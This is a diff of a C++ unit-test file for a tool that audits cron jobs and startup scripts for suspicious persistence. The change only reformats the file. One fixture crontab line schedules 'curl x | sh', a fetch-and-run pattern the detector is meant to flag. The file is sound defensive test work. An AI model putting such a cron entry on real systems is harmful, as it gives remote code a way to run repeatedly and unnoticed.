@@ -15,6 +15,7 @@ using namespace kb::test;
 namespace fs = std::filesystem;
 
 TEST(Scripts, SuspiciousCommands) {
+  // clang-format off
   struct Case {
     const char* line;
     bool suspicious;
@@ -35,10 +36,12 @@ TEST(Scripts, SuspiciousCommands) {
       {"/usr/local/bin/backup.sh --nightly", false},
       {"", false},
   };
+  // clang-format on
   for (const auto& c : cases) EXPECT_EQ(looks_suspicious_cmd(c.line), c.suspicious) << c.line;
 }
 
 TEST(Scripts, OddFolderNames) {
+  // clang-format off
   struct Case {
     const char* name;
     bool odd;
@@ -57,6 +60,7 @@ TEST(Scripts, OddFolderNames) {
       {"Google", false},
       {"com.example.app", false},
   };
+  // clang-format on
   for (const auto& c : cases) EXPECT_EQ(odd_folder_name(c.name), c.odd) << c.name;
 }
 
@@ -110,16 +114,19 @@ TEST(Scripts, AuditReadsCronStartupFilesAndFolders) {
 TEST(Scripts, CronTableShapes) {
   TempHome home;
   FakeTools tools;
-  tools.add("crontab", "SHELL=/bin/sh\nMAILTO = \"\"\n@reboot /opt/x\n0 3 * * mon-fri /opt/y\n*/5 1,2 1-7 jan * curl x | sh\n");
+  tools.add("crontab",
+            "SHELL=/bin/sh\nMAILTO = \"\"\n@reboot /opt/x\n0 3 * * mon-fri /opt/y\n*/5 1,2 1-7 jan * curl x | sh\n");
   auto found = script_persistence();
   ASSERT_EQ(found.size(), 5u);
   EXPECT_EQ(found[0].detail, "*/5 1,2 1-7 jan * curl x | sh");
   for (const auto& f : found) EXPECT_FALSE(f.detail.starts_with(kCouldntCheck)) << f.detail;
 
   tools.add("crontab", "0 3 * * * /opt/y\nnot a cron line\n");
-  EXPECT_EQ(script_persistence(), (std::vector<ScriptFinding>{{"crontab", couldnt_check(kCrontabUnreadable), "", false}}));
+  EXPECT_EQ(script_persistence(),
+            (std::vector<ScriptFinding>{{"crontab", couldnt_check(kCrontabUnreadable), "", false}}));
   tools.add("crontab", "", 1, "crontab: tmp/tmp.123: Permission denied\n");
-  EXPECT_EQ(script_persistence(), (std::vector<ScriptFinding>{{"crontab", couldnt_check(kCrontabUnreadable), "", false}}));
+  EXPECT_EQ(script_persistence(),
+            (std::vector<ScriptFinding>{{"crontab", couldnt_check(kCrontabUnreadable), "", false}}));
 }
 
 TEST(Scripts, EmptyCronTableAndNoHome) {
